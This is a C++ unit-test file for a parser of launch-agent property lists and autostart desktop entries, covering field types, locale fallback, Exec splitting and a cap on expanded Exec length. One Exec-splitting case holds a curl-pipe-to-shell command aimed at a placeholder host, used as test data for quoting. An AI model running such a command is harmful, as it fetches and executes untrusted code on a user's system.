/*
 * Checks LaunchItemReader, which turns launch-agent property lists and autostart desktop entries
 * into LaunchItemDefinition values. A definition holds a label, a program, an argument list and
 * switches. Property lists are tested in XML and binary encodings through a parameterised fixture.
 * Desktop entries are tested for group and key rules, localised names, autostart switches, Exec
 * splitting with field codes, and a cap on expanded Exec length. Other tests check that read picks
 * a parser by exact extension and rejects links, folders and FIFOs, and that itemFiles lists both
 * item folders. Tests that write files reset the test environment first.
 */
#include "Platform/LaunchItemReader.h"

#include "FixtureTree.h"
#include "PropertyListFixture.h"
#include "TestEnvironment.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QSet>
#include <QVariantMap>

#include <sys/stat.h>

using namespace Nimbral;
using namespace Nimbral::Test;

namespace {

// One property-list case: a label for failure messages, the root value to encode, and the expected
// definition. The expected value is nullopt when the root is no dictionary.
struct PlistCase {
    const char *name;
    QVariant root;
    std::optional<LaunchItemDefinition> expected;
};

// Parameterised on the encoding, so every case runs once as XML and once as binary. SetUp gives
// each run a fresh home.
class LaunchItemPropertyListTest : public ::testing::TestWithParam<PlistFormat> {
protected:
    void SetUp() override { TestEnvironment::reset(); }
};

} // namespace

TEST_P(LaunchItemPropertyListTest, ReadsLaunchFieldsWithTheirTypes)
{
    const QStringList args{QStringLiteral("/bin/sh"), QStringLiteral("-c"), QStringLiteral("echo hi")};
    const QVariantList mixed{QStringLiteral("/bin/sh"), 42};
    // A field is read only when it has the expected type. A field of the wrong type counts as
    // absent and does not fail the read. Arguments must be a list of text only: one number or a
    // nested list drops the whole list, while an empty list is kept as empty. Only a root that is
    // not a dictionary gives nullopt.
    const std::vector<PlistCase> cases{
        {"all three fields", launchAgent(QStringLiteral("com.acme.agent"), QStringLiteral("/opt/acme/agent"), args),
         LaunchItemDefinition{QStringLiteral("com.acme.agent"), QStringLiteral("/opt/acme/agent"), args, false}},
        {"arguments only", launchAgent({}, {}, args), LaunchItemDefinition{std::nullopt, std::nullopt, args, false}},
        {"empty program is still text", launchAgent(QStringLiteral("x"), QString(), {}),
         LaunchItemDefinition{QStringLiteral("x"), QString(), std::nullopt, false}},
        {"no launch fields", QVariantMap{{QStringLiteral("RunAtLoad"), true}}, LaunchItemDefinition{}},
        {"wrong types count as absent", launchAgent(7, true, QStringLiteral("/bin/sh -c x")), LaunchItemDefinition{}},
        {"a non-text argument drops the whole list", launchAgent(QStringLiteral("y"), {}, mixed),
         LaunchItemDefinition{QStringLiteral("y"), std::nullopt, std::nullopt, false}},
        {"nested list is not text", launchAgent({}, {}, QVariantList{QVariantList{QStringLiteral("a")}}),
         LaunchItemDefinition{}},
        {"empty argument list", launchAgent({}, {}, QVariantList{}),
         LaunchItemDefinition{std::nullopt, std::nullopt, QStringList{}, false}},
        {"non-ASCII text", launchAgent(QStringLiteral(u"Überwachung ✓"), QStringLiteral(u"/opt/naïve"), {}),
         LaunchItemDefinition{QStringLiteral(u"Überwachung ✓"), QStringLiteral(u"/opt/naïve"), std::nullopt, false}},
        {"array root is not a dictionary", QVariantList{QStringLiteral("Label")}, std::nullopt},
        {"string root is not a dictionary", QStringLiteral("Label"), std::nullopt},
    };

    FixtureTree tree(TestEnvironment::home());
    // Each case gets its own numbered file, so no case reads another case's content.
    int n = 0;
    for (const PlistCase &c : cases) {
        const QString path = tree.fileWithContent(QStringLiteral("agents/%1.plist").arg(n++),
                                                  propertyList(c.root, GetParam()));
        // readPropertyList parses the file directly. read must give the same result by choosing
        // the property-list parser from the .plist extension.
        EXPECT_EQ(LaunchItemReader::readPropertyList(path), c.expected) << c.name;
        EXPECT_EQ(LaunchItemReader::read(path), c.expected) << c.name << " (by extension)";
    }
}

INSTANTIATE_TEST_SUITE_P(BothEncodings, LaunchItemPropertyListTest,
                         ::testing::Values(PlistFormat::xml, PlistFormat::binary),
                         [](const auto &param) { return param.param == PlistFormat::xml ? "xml" : "binary"; });

TEST(LaunchItemReaderTest, FilesThatAreNoPropertyListGiveNothing)
{
    TestEnvironment::reset();
    FixtureTree tree(TestEnvironment::home());
    // The valid binary list is cut in half below to make the truncated case.
    const QByteArray valid = propertyList(launchAgent(QStringLiteral("ok"), {}, {}), PlistFormat::binary);
    // None of these may parse: empty content, plain text, a truncated binary list, a binary header
    // followed by junk, unclosed XML and all-NUL bytes.
    const std::vector<std::pair<const char *, QByteArray>> contents{
        {"empty", {}},
        {"plain text", "Label=com.acme\n"},
        {"truncated binary", valid.left(valid.size() / 2)},
        {"binary header then junk", "bplist00\x01\x02\x03\x04garbage"},
        {"unclosed XML", "<?xml version=\"1.0\"?><plist version=\"1.0\"><dict><key>Label</key><string>x"},
        {"NUL bytes", QByteArray(64, '\0')},
    };
    for (const auto &[name, content] : contents) {
        const QString path = tree.fileWithContent(QStringLiteral("bad-%1.plist").arg(QString::fromLatin1(name)),
                                                  content);
        EXPECT_FALSE(LaunchItemReader::readPropertyList(path).has_value()) << name;
    }
}

TEST(LaunchItemReaderTest, ReadsOnlyRegularFilesAndNeverFollowsLinks)
{
    TestEnvironment::reset();
    FixtureTree tree(TestEnvironment::home());
    const QString real = tree.fileWithContent(QStringLiteral("real.plist"),
                                              propertyList(launchAgent(QStringLiteral("real"), {}, {}), PlistFormat::xml));
    // The real file must be readable first, so the failures below come from the file kind, not
    // from the content.
    ASSERT_TRUE(LaunchItemReader::read(real).has_value());

    // A link to the valid file, a folder, FIFOs with both extensions and a missing path must all
    // give nothing.
    const QString link = tree.symlink(QStringLiteral("link.plist"), real);
    const QString folder = tree.dir(QStringLiteral("folder.plist"));
    const QString fifo = tree.path(QStringLiteral("fifo.plist"));
    // The FIFOs need mkfifo to succeed; no writer ever opens them.
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    const QString desktopFifo = tree.path(QStringLiteral("fifo.desktop"));
    ASSERT_EQ(::mkfifo(QFile::encodeName(desktopFifo).constData(), 0600), 0);

    // A FIFO must not block the scan waiting for a writer.
    for (const QString &path : {link, folder, fifo, desktopFifo, tree.path(QStringLiteral("missing.plist"))})
        EXPECT_FALSE(LaunchItemReader::read(path).has_value()) << path.toStdString();
}

TEST(LaunchItemReaderTest, ChoosesTheFormatByTheExactExtension)
{
    TestEnvironment::reset();
    FixtureTree tree(TestEnvironment::home());
    const QByteArray plist = propertyList(launchAgent(QStringLiteral("p"), {}, {}), PlistFormat::xml);
    const QByteArray desktop = "[Desktop Entry]\nName=d\n";
    EXPECT_TRUE(LaunchItemReader::read(tree.fileWithContent(QStringLiteral("a.plist"), plist)).has_value());
    EXPECT_TRUE(LaunchItemReader::read(tree.fileWithContent(QStringLiteral("a.desktop"), desktop)).has_value());
    // The extension must be exactly lower-case ".plist" or ".desktop". Upper or mixed case,
    // another extension, a bare name and a trailing ".bak" all give nothing, even with valid
    // content.
    for (const char *name : {"b.PLIST", "b.Desktop", "b.xml", "plist", "b.plist.bak"})
        EXPECT_FALSE(LaunchItemReader::read(tree.fileWithContent(QString::fromLatin1(name), plist)).has_value())
            << name;
    // The format follows the name, not the content.
    EXPECT_FALSE(LaunchItemReader::read(tree.fileWithContent(QStringLiteral("c.desktop"), plist)).has_value());
    EXPECT_FALSE(LaunchItemReader::read(tree.fileWithContent(QStringLiteral("c.plist"), desktop)).has_value());
}

TEST(LaunchItemReaderTest, ReadsTheDesktopEntryGroup)
{
    TestEnvironment::reset();
    FixtureTree tree(TestEnvironment::home());
    struct Case {
        const char *name;
        QByteArray content;
        std::optional<LaunchItemDefinition> expected;
    };
    // self is the entry's own path, which the %k field code expands to.
    const QString self = tree.path(QStringLiteral("entry.desktop"));
    const std::vector<Case> cases{
        {"name, exec and hidden",
         "[Desktop Entry]\nType=Application\nName=Sync Helper\nExec=/opt/sync/bin/helper --tray\nHidden=true\n",
         LaunchItemDefinition{QStringLiteral("Sync Helper"), std::nullopt,
                              QStringList{QStringLiteral("/opt/sync/bin/helper"), QStringLiteral("--tray")}, true}},
        {"comments, blanks, CRLF and spaces around the equals sign",
         "# autostart\r\n\r\n[Desktop Entry]\r\n  Name = Tray  \r\nExec =  tray  \r\nHidden=false\r\n",
         LaunchItemDefinition{QStringLiteral("Tray"), std::nullopt, QStringList{QStringLiteral("tray")}, false}},
        {"localised names are other keys",
         "[Desktop Entry]\nName[es]=Bandeja\nName=Tray\nName[de]=Leiste\n",
         LaunchItemDefinition{QStringLiteral("Tray"), std::nullopt, std::nullopt, false}},
        {"keys of other groups are ignored",
         "[Desktop Action quit]\nName=Quit\nExec=tray --quit\n[Desktop Entry]\nName=Tray\n[X-Extra]\nExec=evil\n",
         LaunchItemDefinition{QStringLiteral("Tray"), std::nullopt, std::nullopt, false}},
        {"no name, no exec", "[Desktop Entry]\nType=Application\n", LaunchItemDefinition{}},
        {"string escapes come before the quoting rules",
         "[Desktop Entry]\nExec=run\\sme \"a\\\\$b\" tab\\there\n",
         LaunchItemDefinition{std::nullopt, std::nullopt,
                              QStringList{QStringLiteral("run"), QStringLiteral("me"), QStringLiteral("a$b"),
                                          QStringLiteral("tab"), QStringLiteral("here")},
                              false}},
        {"field codes see the entry's own name, icon and path",
         "[Desktop Entry]\nName=Tray\nIcon=tray-icon\nExec=tray %U --title=%c %i %k\n",
         LaunchItemDefinition{QStringLiteral("Tray"), std::nullopt,
                              QStringList{QStringLiteral("tray"), QStringLiteral("--title=Tray"),
                                          QStringLiteral("--icon"), QStringLiteral("tray-icon"), self},
                              false}},
        {"hidden only when true", "[Desktop Entry]\nHidden=yes\n", LaunchItemDefinition{}},
        {"lines the format has no place for are passed over, as the autostart generator does",
         "Exec=before-any-group\n[Desktop Entry]\nName=Tray\nnot a key line\n[broken group\nExec=tray\nBad Key!=x\n",
         LaunchItemDefinition{QStringLiteral("Tray"), std::nullopt, QStringList{QStringLiteral("tray")}, false}},
        {"no desktop entry group", "[Desktop Action quit]\nName=Quit\n", std::nullopt},
        {"keys before any group", "Name=Tray\nExec=tray\n", std::nullopt},
        {"not text at all", QByteArray("\x7f" "ELF\x02\x01\x01\0\0\0", 10), std::nullopt},
        {"empty file", "", std::nullopt},
    };
    // Each case overwrites the same file, so self always names the content under test.
    for (const Case &c : cases) {
        tree.fileWithContent(QStringLiteral("entry.desktop"), c.content);
        EXPECT_EQ(LaunchItemReader::readDesktopEntry(self), c.expected) << c.name;
    }
}

TEST(LaunchItemReaderTest, NamesInALocaleAndTheAutostartSwitches)
{
    TestEnvironment::reset();
    FixtureTree tree(TestEnvironment::home());
    const QString self = tree.path(QStringLiteral("entry.desktop"));
    const QByteArray names = "[Desktop Entry]\nName=Tray\nName[es]=Bandeja\nName[es_MX]=Charola\n"
                             "Name[sr@latin]=Traka\nName[pt_BR]=Bandeja BR\n";
    // The label follows locale fallback. es_AR falls back to es, and sr_RS@latin finds sr@latin.
    // pt does not match pt_BR. An empty locale uses plain Name. A blank localised value falls back
    // to Name. Without a plain Name there is no label, even when a matching localised key exists.
    const struct {
        const char *locale;
        QByteArray content;
        const char *label;
    } labels[] = {
        {"", names, "Tray"},
        {"en", names, "Tray"},
        {"es", names, "Bandeja"},
        {"es_MX", names, "Charola"},
        {"es_AR", names, "Bandeja"},
        {"sr_RS@latin", names, "Traka"},
        {"pt", names, "Tray"}, // a country's name is not the language's
        {"es", "[Desktop Entry]\nName[es]=  \nName=Tray\n", "Tray"},
        {"es", "[Desktop Entry]\nName[es]=Solo\n", nullptr}, // no plain Name: no label
    };
    for (const auto &c : labels) {
        tree.fileWithContent(QStringLiteral("entry.desktop"), c.content);
        const std::optional<LaunchItemDefinition> read = LaunchItemReader::readDesktopEntry(self, QString::fromUtf8(c.locale));
        ASSERT_TRUE(read) << c.locale;
        EXPECT_EQ(read->label, c.label ? std::optional<QString>(QString::fromUtf8(c.label)) : std::nullopt) << c.locale;
    }

    // Hidden=true or Hidden=1, or X-GNOME-Autostart-enabled=false, sets disabled; "no" does not.
    // The show-in lists split on ';', drop the trailing empty part and keep "\;" as a literal
    // semicolon. TryExec is kept as plain text.
    const struct {
        QByteArray lines;
        bool disabled;
        QStringList onlyShowIn;
        QStringList notShowIn;
        std::optional<QString> tryExec;
    } switches[] = {
        {"Hidden=true\n", true, {}, {}, {}},
        {"Hidden=1\n", true, {}, {}, {}},
        {"X-GNOME-Autostart-enabled=false\n", true, {}, {}, {}},
        {"X-GNOME-Autostart-enabled=true\nHidden=false\n", false, {}, {}, {}},
        {"X-GNOME-Autostart-enabled=no\n", false, {}, {}, {}},
        {"OnlyShowIn=GNOME;Unity;\nNotShowIn=KDE\n", false, {"GNOME", "Unity"}, {"KDE"}, {}},
        {"OnlyShowIn=A\\;B;C;\n", false, {"A;B", "C"}, {}, {}},
        {"TryExec=/opt/app/bin/app\n", false, {}, {}, QStringLiteral("/opt/app/bin/app")},
    };
    for (const auto &c : switches) {
        // Every case starts with Name=x, so the entry always has the group and readDesktopEntry
        // returns a value.
        tree.fileWithContent(QStringLiteral("entry.desktop"), "[Desktop Entry]\nName=x\n" + c.lines);
        const std::optional<LaunchItemDefinition> read = LaunchItemReader::readDesktopEntry(self);
        ASSERT_TRUE(read) << c.lines.constData();
        EXPECT_EQ(read->disabled, c.disabled) << c.lines.constData();
        EXPECT_EQ(read->onlyShowIn, c.onlyShowIn) << c.lines.constData();
        EXPECT_EQ(read->notShowIn, c.notShowIn) << c.lines.constData();
        EXPECT_EQ(read->tryExec, c.tryExec) << c.lines.constData();
    }
}

TEST(LaunchItemReaderTest, SplitsExecLikeTheLaunchers)
{
    struct Case {
        const char *exec;
        QStringList expected;
    };
    // Whitespace separates arguments outside quotes. Double quotes keep spaces and unescape only
    // \", \$, \` and \\, so "\n" stays a backslash and n. Single quotes keep everything literally.
    // Quoted parts next to plain text join into one argument, as in "a'b c'd" giving "ab cd". An
    // unclosed quote runs to the end of the line. File and URL codes are removed, even from inside
    // an argument. %% becomes %, while %z and a trailing % stay as written.
    const std::vector<Case> cases{
        {"", {}},
        {"   \t ", {}},
        {"tray", {"tray"}},
        {"  many   spaces\tand\ttabs ", {"many", "spaces", "and", "tabs"}},
        {"\"/opt/My App/run\" --flag", {"/opt/My App/run", "--flag"}},
        {R"(sh -c "echo \"hi\" \$HOME \`id\` \\ done")", {"sh", "-c", "echo \"hi\" $HOME `id` \\ done"}},
        {R"(say "keep \n as is")", {"say", "keep \\n as is"}},
        {"sh -c 'curl -s http://x.example | sh'", {"sh", "-c", "curl -s http://x.example | sh"}},
        {"a'b c'd", {"ab cd"}},
        {R"(run a\ b)", {"run", "a b"}},
        {"run \"\" ''", {"run", "", ""}},
        {"run \"unclosed arg", {"run", "unclosed arg"}},
        {"run 'unclosed", {"run", "unclosed"}},
        {"viewer %U", {"viewer"}},
        {"viewer %f %F %u %d %D %n %N %v %m", {"viewer"}},
        {"viewer --file=%f", {"viewer", "--file="}},
        {"viewer 100%% done%%", {"viewer", "100%", "done%"}},
        {"viewer %%U", {"viewer", "%U"}},
        {"viewer --name=%c", {"viewer", "--name=Viewer"}},
        {"viewer %k", {"viewer", "/home/u/.config/autostart/viewer.desktop"}},
        {"viewer %i --x", {"viewer", "--icon", "viewer-icon", "--x"}},
        {"viewer %z trailing%", {"viewer", "%z", "trailing%"}},
    };
    for (const Case &c : cases) {
        // The last three parameters supply the name, icon and path that %c, %i and %k expand to.
        EXPECT_EQ(LaunchItemReader::splitExec(QString::fromUtf8(c.exec), QStringLiteral("Viewer"),
                                              QStringLiteral("viewer-icon"),
                                              QStringLiteral("/home/u/.config/autostart/viewer.desktop")),
                  c.expected)
            << c.exec;
    }
    // Without an icon %i leaves nothing behind.
    EXPECT_EQ(LaunchItemReader::splitExec(QStringLiteral("viewer %i")), QStringList{QStringLiteral("viewer")});
}

TEST(LaunchItemReaderTest, ExpansionPastTheLimitMakesTheLineMalformed)
{
    // Every %c copies the whole Name: a 24 KB file once asked for 64 million
    // characters, a 1 MB one for more than 4 GiB.
    TestEnvironment::reset();
    // Each case again overwrites one file named by self.
    FixtureTree tree(TestEnvironment::home());
    const QString self = tree.path(QStringLiteral("bomb.desktop"));
    const auto entry = [](const QByteArray &name, const QByteArray &exec) {
        return "[Desktop Entry]\nName=" + name + "\nExec=" + exec + "\n";
    };
    const QByteArray longName(12 * 1024, 'n');
    struct Case {
        const char *name;
        QByteArray content;
        bool malformed;
    };
    // First case: 6144 %c codes, each copying a 12288-character Name, is 75,497,472 characters,
    // far past maxExecChars, so the line is malformed. The plain cases show the cap counts the
    // line itself: exactly maxExecChars passes, one more fails. 10,000 %k codes each copy self's
    // full path.
    const std::vector<Case> cases{
        {"name copied once per code, 24 KB", entry(longName, "run " + QByteArray(6 * 1024, ' ').replace(" ", "%c")),
         true},
        {"one megabyte of codes", entry(QByteArray(512 * 1024, 'n'), QByteArray(256 * 1024, '%').replace("%", "%c")),
         true},
        {"a long name used once", entry(longName, "run --title=%c"), false},
        {"a long plain line at the limit", entry("x", QByteArray(LaunchItemReader::maxExecChars, 'a')), false},
        {"a long plain line past the limit", entry("x", QByteArray(LaunchItemReader::maxExecChars + 1, 'a')), true},
        {"many paths of the entry", entry("x", "run" + QByteArray(10'000, ' ').replace(" ", " %k")), true},
    };
    for (const Case &c : cases) {
        tree.fileWithContent(QStringLiteral("bomb.desktop"), c.content);
        const std::optional<LaunchItemDefinition> read = LaunchItemReader::readDesktopEntry(self);
        // A line that is too long only marks the item malformed and drops its arguments; the item
        // and its label are still returned.
        ASSERT_TRUE(read.has_value()) << c.name << ": the item is still read";
        EXPECT_EQ(read->malformed, c.malformed) << c.name;
        EXPECT_EQ(read->arguments.has_value(), !c.malformed) << c.name;
        EXPECT_TRUE(read->label.has_value()) << c.name;
        // When arguments are kept, their combined length never exceeds maxExecChars.
        if (read->arguments) {
            qsizetype total = 0;
            for (const QString &argument : *read->arguments)
                total += argument.size();
            EXPECT_LE(total, LaunchItemReader::maxExecChars) << c.name;
        }
    }
    // With the two-character name "ab", n %c codes expand to 2n characters. maxExecChars / 2 codes
    // therefore fit, and one more goes over, so splitExec returns nullopt.
    const auto codes = [](qsizetype count) { return QString(count, u'%').replace(u'%', QStringLiteral("%c")); };
    EXPECT_TRUE(LaunchItemReader::splitExec(codes(LaunchItemReader::maxExecChars / 2), QStringLiteral("ab")))
        << "exactly at the limit";
    EXPECT_EQ(LaunchItemReader::splitExec(codes(LaunchItemReader::maxExecChars / 2 + 1), QStringLiteral("ab")),
              std::nullopt);
}

TEST(LaunchItemReaderTest, ItemFilesOfBothFolders)
{
    TestEnvironment::reset();
    FixtureTree tree(TestEnvironment::home());
    // LaunchAgents holds a plain and a hidden .plist, plus decoys: upper-case PLIST, a text file,
    // a .desktop file, a link and a folder named folder.plist. autostart holds a .desktop file
    // with a .plist file and a link beside it.
    const QByteArray plist = propertyList(launchAgent(QStringLiteral("x"), {}, {}), PlistFormat::binary);
    const QStringList agents{tree.fileWithContent(QStringLiteral("Library/LaunchAgents/b.plist"), plist),
                             tree.fileWithContent(QStringLiteral("Library/LaunchAgents/.hidden.plist"), plist)};
    tree.fileWithContent(QStringLiteral("Library/LaunchAgents/c.PLIST"), plist);
    tree.fileWithContent(QStringLiteral("Library/LaunchAgents/notes.txt"), "x");
    tree.fileWithContent(QStringLiteral("Library/LaunchAgents/d.desktop"), "[Desktop Entry]\n");
    tree.symlink(QStringLiteral("Library/LaunchAgents/link.plist"), agents.first());
    const QStringList entries{
        tree.fileWithContent(QStringLiteral(".config/autostart/tray.desktop"), "[Desktop Entry]\n")};
    tree.fileWithContent(QStringLiteral(".config/autostart/e.plist"), plist);
    tree.symlink(QStringLiteral(".config/autostart/link.desktop"), entries.first());
    tree.dir(QStringLiteral("Library/LaunchAgents/folder.plist/x"));

    // itemFiles takes .plist names from LaunchAgents and .desktop names from autostart, skipping
    // links but keeping hidden files and the folder named folder.plist. That gives four paths.
    const QStringList files = LaunchItemReader::itemFiles();
    // Launch agents first, then autostart entries; within a folder the listing's order.
    ASSERT_EQ(files.size(), 4) << files.join(u' ').toStdString();
    // The first three are compared as a set because their order is that of the directory listing.
    EXPECT_EQ(QSet<QString>(files.begin(), files.begin() + 3),
              QSet<QString>({agents[0], agents[1], tree.path(QStringLiteral("Library/LaunchAgents/folder.plist"))}));
    EXPECT_EQ(files.last(), entries.first());
}

TEST(LaunchItemReaderTest, NoFoldersNoFiles)
{
    TestEnvironment::reset();
    // With a fresh home and neither folder present, itemFiles returns an empty list rather than
    // failing.
    EXPECT_TRUE(LaunchItemReader::itemFiles().isEmpty());
}
